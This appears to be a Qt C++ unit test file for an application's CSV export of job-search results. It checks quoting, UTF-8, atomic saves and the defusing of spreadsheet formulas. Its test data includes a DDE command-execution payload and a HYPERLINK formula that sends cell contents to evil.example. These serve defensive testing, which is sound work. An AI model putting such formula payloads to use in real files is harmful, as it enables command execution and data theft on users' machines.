/*
 * Checks the CSV exports from items to bytes: ExportRows turns scan results and scout jobs into
 * rows, CsvText turns rows into a document and saveAtomically writes it. The content tests read
 * the file back with Python's csv module, an independent parser, so a quoting mistake can't cancel
 * itself out by being made twice. Cells are then looked up by column header. Two rules run through
 * the cases: text from outside must not start a spreadsheet formula, and a failed save says why
 * and leaves no file behind.
 */
#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

#include "csv_reader.h"
#include "platform/save_file.h"
#include "present/csv_text.h"
#include "present/export_rows.h"
#include "services/app_state.h"

using Rows = QList<QStringList>;

namespace {

QByteArray readAll(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// The rows written as the exports write them and read back by Python's csv module.
Rows roundTrip(const Rows& rows) {
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("out.csv"));
    // saveAtomically returns a failure message, so a value here means that the write failed. The
    // empty rows then make the caller's comparison fail.
    if (saveAtomically(path, CsvText::document(rows))) return {};
    QString error;
    // A reader error is only logged; the rows that did come back still go to the caller, whose
    // comparison decides.
    const Rows back = readCsvWithPython(path, &error);
    if (!error.isEmpty()) qWarning("python: %s", qPrintable(error));
    return back;
}

// Position of a header in the first row, or -1 when there are no rows or no such header.
int column(const Rows& rows, const QString& name) {
    return rows.isEmpty() ? -1 : static_cast<int>(rows.first().indexOf(name));
}

// Row 0 is the header, so data starts at row 1. A missing column, row or field gives a marker that
// names the column, which can't be mistaken for an empty cell and shows up in the failure message.
QString cell(const Rows& rows, int row, const QString& name) {
    const int at = column(rows, name);
    if (at < 0 || row >= rows.size() || at >= rows[row].size()) return QStringLiteral("<missing %1>").arg(name);
    return rows[row][at];
}

// Company and location are fixed and contain a comma, quotes and umlauts, so a row made from this
// job exercises quoting and UTF-8 unless the test overwrites them.
JobItem job(const QString& title, std::optional<qint64> score, std::optional<QString> salary,
            std::optional<QString> link, std::optional<QString> resolved = std::nullopt) {
    JobItem item;
    item.title = title;
    item.company = QStringLiteral("Crème, \"Brûlée\" GmbH");
    item.location = QStringLiteral("Zürich");
    item.matchScore = score;
    item.salary = salary;
    item.link = link;
    item.resolvedLink = resolved;
    return item;
}

// The summary holds a line break and a comma, so an exported email also tests a quoted field that
// spans two lines.
EmailItem email(const QString& uid, const QString& category, const QString& subject) {
    EmailItem item;
    item.uid = uid;
    item.subject = subject;
    item.sender = QStringLiteral("Zoë <zoe@example.com>");
    item.date = QStringLiteral("Tue, 4 Mar 2025 09:15:22 +0000");
    item.classification.category = category;
    item.classification.summary = QStringLiteral("Line one\nline two, with a comma");
    return item;
}

}  // namespace

class CsvExportTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void readsBackAsWritten_data() {
        QTest::addColumn<Rows>("rows");
        QTest::newRow("plain") << Rows{{"a", "b"}, {"c", "d"}};
        QTest::newRow("commas") << Rows{{"Smith, Jane", "x,y,z"}};
        QTest::newRow("quotes") << Rows{{"say \"hi\"", "\"", "\"\""}};
        // The three kinds of line break have to come back as they were, not normalised. The row
        // after them shows that a break inside quotes doesn't end the record.
        QTest::newRow("line breaks") << Rows{{"one\ntwo", "three\r\nfour", "five\rsix"}, {"after", "row"}};
        QTest::newRow("non-ASCII") << Rows{{"Zoë Müller", "東京", "€ 80 000", "🚀"}};
        QTest::newRow("empty fields") << Rows{{"", "", ""}, {"x", "", ""}};
        QTest::newRow("spaces kept") << Rows{{"  padded  ", " "}};
        QTest::newRow("all at once") << Rows{{"He said, \"Zoë\nleft\"", "plain"}};
    }
    void readsBackAsWritten() {
        QFETCH(Rows, rows);
        QCOMPARE(roundTrip(rows), rows);
    }

    // Fixes the exact format: a UTF-8 byte order mark, CRLF after each row including the last, and
    // quotes just around fields that need them, with inner quotes doubled. The empty last field
    // leaves nothing between its comma and the line end. Spreadsheet programs use the mark to
    // recognise UTF-8.
    void bytesOnDisk() {
        const QByteArray bytes = CsvText::document({{"a", "b,c"}, {"say \"hi\"", ""}});
        QCOMPARE(bytes, QByteArray("\xEF\xBB\xBF"
                                   "a,\"b,c\"\r\n"
                                   "\"say \"\"hi\"\"\",\r\n"));
        QCOMPARE(CsvText::document({{"é"}}), QByteArray("\xEF\xBB\xBF\xC3\xA9\r\n"));
    }

    // A spreadsheet may run a cell that begins with one of these characters, so inert puts an
    // apostrophe in front. The first character decides: a=b stays as it is, a harmless phone
    // number gets the apostrophe too, and empty text stays empty.
    void outsideTextNeverRunsAsFormula_data() {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("written");
        QTest::newRow("equals") << "=HYPERLINK(\"http://x\")"
                                << "'=HYPERLINK(\"http://x\")";
        QTest::newRow("plus") << "+1 555 0100"
                              << "'+1 555 0100";
        QTest::newRow("minus") << "-2+3"
                               << "'-2+3";
        QTest::newRow("at") << "@SUM(A1)"
                            << "'@SUM(A1)";
        QTest::newRow("tab") << "\t=1"
                             << "'\t=1";
        QTest::newRow("inside is fine") << "a=b"
                                        << "a=b";
        QTest::newRow("empty") << ""
                               << "";
    }
    void outsideTextNeverRunsAsFormula() {
        QFETCH(QString, text);
        QFETCH(QString, written);
        QCOMPARE(CsvText::inert(text), written);
    }

    // Builds one run with an interview, a listing of two jobs and a rejection. The expected rows
    // come in that order: interviews, then listings with a row per job, then rejections.
    void resultRowsPerJobAndPerEmail() {
        ExportRows::RunEmails run;
        run.run.id = 7;
        run.run.runAt = QStringLiteral("2025-03-04T09:15:22");
        EmailItem interview =
            email(QStringLiteral("i1"), QStringLiteral("INTERVIEW_REQUEST"), QStringLiteral("Interview, \"round 2\""));
        interview.classification.role = QStringLiteral("Qt Engineer");
        interview.classification.company = QStringLiteral("Acme");
        // Mentioned but not acceptable is the combination that the Salary column turns into "below
        // floor".
        interview.classification.salaryMentioned = true;
        interview.classification.salaryOk = false;
        interview.links = QStringList{QStringLiteral("https://a.example/1"), QStringLiteral("https://a.example/2")};
        EmailItem listing =
            email(QStringLiteral("l1"), QStringLiteral("JOB_LISTING"), QStringLiteral("=cmd|' /C calc'!A0"));
        listing.classification.jobs = {
            job(QStringLiteral("Senior, C++"), 5, QStringLiteral("€90k–€110k"),
                QStringLiteral("https://jobs.example/raw"), QStringLiteral("https://jobs.example/resolved")),
            job(QStringLiteral("Junior Qt"), std::nullopt, std::nullopt,
                QStringLiteral("https://jobs.example/junior"))};
        // Holds the raw links, not the resolved one. Whether a job's link is exported depends on
        // its raw link being in this list.
        listing.links = {QStringLiteral("https://jobs.example/raw"), QStringLiteral("https://jobs.example/junior")};
        EmailItem rejection = email(QStringLiteral("r1"), QStringLiteral("REJECTION"), QStringLiteral("Sorry"));
        run.results.interviews = {interview};
        run.results.jobListings = {listing};
        run.results.rejections = {rejection};
        // Email flags are keyed by uid, job flags by uid and the job's index in the listing. Index
        // 1 is the second job, so "applied" must appear in row 3 and not in row 2.
        const QMap<QString, QString> flags{{QStringLiteral("i1"), QStringLiteral("scheduled")},
                                           {AppState::jobFlagKey(QStringLiteral("l1"), 1), QStringLiteral("applied")},
                                           {QStringLiteral("r1"), QStringLiteral("not_interested")}};
        const QMap<QString, QString> corrections{{QStringLiteral("r1"), QStringLiteral("IRRELEVANT")}};

        const Rows rows = roundTrip(ExportRows::results({run}, flags, corrections));
        // Header, one interview, two jobs and one rejection make five rows.
        QCOMPARE(rows.size(), 1 + 1 + 2 + 1);
        // Each row needs as many fields as the header, otherwise later cells would slip under the
        // wrong column.
        for (const QStringList& row : rows) QCOMPARE(row.size(), rows.first().size());
        // The interview: one row, its role and company, its links, the salary note.
        QCOMPARE(cell(rows, 1, "Scan"), QStringLiteral("7"));
        QCOMPARE(cell(rows, 1, "Scanned at"), QStringLiteral("2025-03-04T09:15:22"));
        QCOMPARE(cell(rows, 1, "Category"), QStringLiteral("INTERVIEW_REQUEST"));
        QCOMPARE(cell(rows, 1, "Subject"), QStringLiteral("Interview, \"round 2\""));
        QCOMPARE(cell(rows, 1, "Sender"), QStringLiteral("Zoë <zoe@example.com>"));
        QCOMPARE(cell(rows, 1, "Summary"), QStringLiteral("Line one\nline two, with a comma"));
        QCOMPARE(cell(rows, 1, "Flag"), QStringLiteral("scheduled"));
        QCOMPARE(cell(rows, 1, "Job title"), QStringLiteral("Qt Engineer"));
        QCOMPARE(cell(rows, 1, "Company"), QStringLiteral("Acme"));
        QCOMPARE(cell(rows, 1, "Salary"), QStringLiteral("below floor"));
        QCOMPARE(cell(rows, 1, "Link"), QStringLiteral("https://a.example/1 https://a.example/2"));
        // The listing: one row per job, the subject made inert, the resolved link preferred, job flags per job.
        QCOMPARE(cell(rows, 2, "Subject"), QStringLiteral("'=cmd|' /C calc'!A0"));
        QCOMPARE(cell(rows, 2, "Job title"), QStringLiteral("Senior, C++"));
        QCOMPARE(cell(rows, 2, "Company"), QStringLiteral("Crème, \"Brûlée\" GmbH"));
        QCOMPARE(cell(rows, 2, "Location"), QStringLiteral("Zürich"));
        QCOMPARE(cell(rows, 2, "Match score"), QStringLiteral("5"));
        QCOMPARE(cell(rows, 2, "Salary"), QStringLiteral("€90k–€110k"));
        QCOMPARE(cell(rows, 2, "Link"), QStringLiteral("https://jobs.example/resolved"));
        QCOMPARE(cell(rows, 2, "Job flag"), QString());
        QCOMPARE(cell(rows, 3, "Job title"), QStringLiteral("Junior Qt"));
        QCOMPARE(cell(rows, 3, "Match score"), QString());
        QCOMPARE(cell(rows, 3, "Job flag"), QStringLiteral("applied"));
        QCOMPARE(cell(rows, 3, "Link"), QStringLiteral("https://jobs.example/junior"));
        // The rejection the user hid and re-filed is still exported, with both facts.
        QCOMPARE(cell(rows, 4, "Category"), QStringLiteral("REJECTION"));
        QCOMPARE(cell(rows, 4, "Flag"), QStringLiteral("not_interested"));
        QCOMPARE(cell(rows, 4, "Correction"), QStringLiteral("IRRELEVANT"));
    }

    // A cloud row can carry any run time, category, flag, correction or job, and a scout job any source or
    // feedback: every cell from outside is inert, and a job's link only when its email held it.
    void everyCellFromOutsideIsInert() {
        const QString formula = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1)");
        ExportRows::RunEmails run;
        run.run.id = 9;
        run.run.runAt = formula;
        EmailItem listing = email(QStringLiteral("l1"), QStringLiteral("+JOB_LISTING"), QStringLiteral("@subject"));
        // The date, sender and summary start with a minus, a tab and a carriage return. The
        // carriage return has no row in the table of cases above and is covered here. Priority is
        // a number, but a negative one starts with a minus as well.
        listing.date = QStringLiteral("-1");
        listing.sender = QStringLiteral("\t=1+1");
        listing.classification.summary = QStringLiteral("\r=2");
        listing.classification.priority = -1;
        // The first job's raw link is in listing.links, so a link is exported, and its resolved
        // form is what appears. The second job's link isn't in that list, and its cell must stay
        // empty.
        listing.classification.jobs = {job(QStringLiteral("=title"), std::nullopt, QStringLiteral("+$1"),
                                           QStringLiteral("-https://own.example/"), QStringLiteral("=resolved")),
                                       job(QStringLiteral("Invented"), std::nullopt, std::nullopt,
                                           QStringLiteral("https://evil.example/?cv=Ada"))};
        listing.classification.jobs[0].company = QStringLiteral("@company");
        listing.classification.jobs[0].location = QStringLiteral("-location");
        listing.links = {QStringLiteral("-https://own.example/")};
        EmailItem interview = email(QStringLiteral("i1"), formula, QStringLiteral("i"));
        interview.classification.role = QStringLiteral("=role");
        interview.classification.company = QStringLiteral("+company");
        // The links are joined into one cell before it is made inert, so a single apostrophe at
        // the front covers both.
        interview.links = {QStringLiteral("=link"), QStringLiteral("https://x.example/")};
        run.results.interviews = {interview};
        run.results.jobListings = {listing};
        const QMap<QString, QString> flags{{QStringLiteral("i1"), QStringLiteral("=flag")},
                                           {AppState::jobFlagKey(QStringLiteral("l1"), 0), QStringLiteral("@job")}};
        const QMap<QString, QString> corrections{{QStringLiteral("i1"), QStringLiteral("-correction")}};

        const Rows rows = roundTrip(ExportRows::results({run}, flags, corrections));
        QCOMPARE(rows.size(), 1 + 1 + 2);
        // Starts after the header. The empty check comes first because front() needs at least one
        // character.
        for (int row = 1; row < rows.size(); ++row)
            for (const QString& value : rows[row])
                QVERIFY2(value.isEmpty() || !QStringLiteral("=+-@\t\r").contains(value.front()), qPrintable(value));
        QCOMPARE(cell(rows, 1, "Scanned at"), QLatin1Char('\'') + formula);
        QCOMPARE(cell(rows, 1, "Category"), QLatin1Char('\'') + formula);
        QCOMPARE(cell(rows, 1, "Flag"), QStringLiteral("'=flag"));
        QCOMPARE(cell(rows, 1, "Correction"), QStringLiteral("'-correction"));
        QCOMPARE(cell(rows, 1, "Job title"), QStringLiteral("'=role"));
        QCOMPARE(cell(rows, 1, "Link"), QStringLiteral("'=link https://x.example/"));
        QCOMPARE(cell(rows, 2, "Category"), QStringLiteral("'+JOB_LISTING"));
        QCOMPARE(cell(rows, 2, "Priority"), QStringLiteral("'-1"));
        QCOMPARE(cell(rows, 2, "Job flag"), QStringLiteral("'@job"));
        QCOMPARE(cell(rows, 2, "Salary"), QStringLiteral("'+$1"));
        QCOMPARE(cell(rows, 2, "Link"), QStringLiteral("'=resolved"));
        QCOMPARE(cell(rows, 3, "Link"), QString());  // a link the email never held is not exported

        ScoutJob scout;
        scout.id = 5;
        scout.title = QStringLiteral("Dev");
        scout.source = QStringLiteral("=source");
        scout.salaryMin = -5;
        scout.salaryPeriod = QStringLiteral("+year");
        ScoutScore score;
        score.score = 50;
        score.verdict = QStringLiteral("@verdict");
        scout.score = score;
        scout.applyUrl = QStringLiteral("=apply");
        // The map gives the feedback text by job id; the set lists ids for which feedback was
        // given. Job 5 is in both, and the text from the map is what gets exported.
        const Rows scoutRows = roundTrip(ExportRows::scoutJobs({scout}, {{5, QStringLiteral("=feedback")}}, {5}));
        QCOMPARE(scoutRows.size(), 2);
        for (const QString& value : scoutRows[1])
            QVERIFY2(value.isEmpty() || !QStringLiteral("=+-@\t\r").contains(value.front()), qPrintable(value));
        QCOMPARE(cell(scoutRows, 1, "Feedback"), QStringLiteral("'=feedback"));
        QCOMPARE(cell(scoutRows, 1, "Source"), QStringLiteral("'=source"));
        // A negative salary is treated like text, whereas the positive amounts in the scout test
        // further down stay plain.
        QCOMPARE(cell(scoutRows, 1, "Salary min"), QStringLiteral("'-5"));
    }

    // Runs come out in the order they were passed in. The older run's rejection precedes the newer
    // run's interview, so rows are grouped by run first and by category inside it.
    void resultRowsOfSeveralRunsInTheirOrder() {
        ExportRows::RunEmails older, newer;
        older.run.id = 3;
        newer.run.id = 4;
        older.results.rejections = {email(QStringLiteral("a"), QStringLiteral("REJECTION"), QStringLiteral("A"))};
        newer.results.interviews = {
            email(QStringLiteral("b"), QStringLiteral("INTERVIEW_REQUEST"), QStringLiteral("B"))};
        const Rows rows = roundTrip(ExportRows::results({older, newer}, {}, {}));
        QCOMPARE(rows.size(), 3);
        QCOMPARE(cell(rows, 1, "Scan"), QStringLiteral("3"));
        QCOMPARE(cell(rows, 1, "Subject"), QStringLiteral("A"));
        QCOMPARE(cell(rows, 2, "Scan"), QStringLiteral("4"));
        QCOMPARE(cell(rows, 2, "Subject"), QStringLiteral("B"));
    }

    void scoutRowsWithScoresVerdictsAndFeedback() {
        ScoutJob scored;
        scored.id = 11;
        scored.title = QStringLiteral("Qt Developer, \"Embedded\"");
        scored.company = QStringLiteral("Bäckerei Systems");
        scored.locationText = QStringLiteral("Köln");
        scored.source = QStringLiteral("adzuna");
        scored.salaryMin = 70000;
        scored.salaryMax = 85000;
        scored.salaryPeriod = QStringLiteral("year");
        scored.applyUrl = QStringLiteral("https://apply.example/11");
        ScoutScore score;
        score.score = 82;
        score.verdict = QStringLiteral("strong");
        // Reasons go into one cell with a line break between them, so the comma inside the second
        // reason stays part of its text.
        score.reasons = {QStringLiteral("Qt 6"), QStringLiteral("C++20, CMake")};
        // An ordinary remark that happens to start with a minus, so it must come out with the
        // apostrophe.
        score.redFlags = {QStringLiteral("-on-call")};
        scored.score = score;
        ScoutJob reviewed;
        reviewed.id = 12;
        reviewed.title = QStringLiteral("Backend");
        reviewed.isRemote = true;
        reviewed.sourceUrl = QStringLiteral("https://source.example/12");
        // Copies everything but the id, so a difference in the Feedback column can come from the
        // two arguments below alone.
        ScoutJob pending = reviewed;
        pending.id = 13;

        // Covers three feedback states: job 11 is in neither argument and gives an empty cell, job
        // 12 has a text in the map, and job 13 is in the set alone, which is exported as "given".
        const Rows rows = roundTrip(
            ExportRows::scoutJobs({scored, reviewed, pending}, {{12, QStringLiteral("bad_match")}}, {12, 13}));
        QCOMPARE(rows.size(), 4);
        QCOMPARE(cell(rows, 1, "Title"), QStringLiteral("Qt Developer, \"Embedded\""));
        QCOMPARE(cell(rows, 1, "Company"), QStringLiteral("Bäckerei Systems"));
        QCOMPARE(cell(rows, 1, "Score"), QStringLiteral("82"));
        QCOMPARE(cell(rows, 1, "Verdict"), QStringLiteral("strong"));
        QCOMPARE(cell(rows, 1, "Reasons"), QStringLiteral("Qt 6\nC++20, CMake"));
        QCOMPARE(cell(rows, 1, "Red flags"), QStringLiteral("'-on-call"));
        QCOMPARE(cell(rows, 1, "Salary min"), QStringLiteral("70000"));
        QCOMPARE(cell(rows, 1, "Salary max"), QStringLiteral("85000"));
        QCOMPARE(cell(rows, 1, "Remote"), QStringLiteral("no"));
        QCOMPARE(cell(rows, 1, "Feedback"), QString());
        QCOMPARE(cell(rows, 1, "Link"), QStringLiteral("https://apply.example/11"));
        QCOMPARE(cell(rows, 2, "Feedback"), QStringLiteral("bad_match"));
        QCOMPARE(cell(rows, 2, "Score"), QString());
        QCOMPARE(cell(rows, 2, "Remote"), QStringLiteral("yes"));
        // Without an apply link the source link is used instead.
        QCOMPARE(cell(rows, 2, "Link"), QStringLiteral("https://source.example/12"));
        QCOMPARE(cell(rows, 3, "Feedback"), QStringLiteral("given"));
    }

    void saveReplacesWholeFileOrReportsWhy() {
        QTemporaryDir dir;
        const QString path = dir.filePath(QStringLiteral("jobs.csv"));
        QVERIFY(!saveAtomically(path, QByteArray(1000, 'x')));
        // A shorter file in its place leaves nothing of the longer one behind.
        QVERIFY(!saveAtomically(path, QByteArray("short")));
        QCOMPARE(readAll(path), QByteArray("short"));
        // The parent folder doesn't exist, so the save can't succeed. It has to return a message
        // that isn't empty, and no file may appear at the path.
        const QString nowhere = dir.filePath(QStringLiteral("missing/folder/jobs.csv"));
        const std::optional<QString> failure = saveAtomically(nowhere, QByteArray("x"));
        QVERIFY(failure && !failure->isEmpty());
        QVERIFY(!QFile::exists(nowhere));
        // Nothing but the one file was left in the folder: no temporary file stays behind.
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files), QStringList{QStringLiteral("jobs.csv")});
    }

    void fileNames() {
        // With a run id the name carries it; without one it falls back to a general name in the
        // plural.
        QCOMPARE(ExportRows::resultsFileName(12), QStringLiteral("quillory-scan-12.csv"));
        QCOMPARE(ExportRows::resultsFileName(std::nullopt), QStringLiteral("quillory-scans.csv"));
    }
};

// No widgets are used here, so a core application is enough and no display is needed.
QTEST_GUILESS_MAIN(CsvExportTest)
#include "csv_export_test.moc"
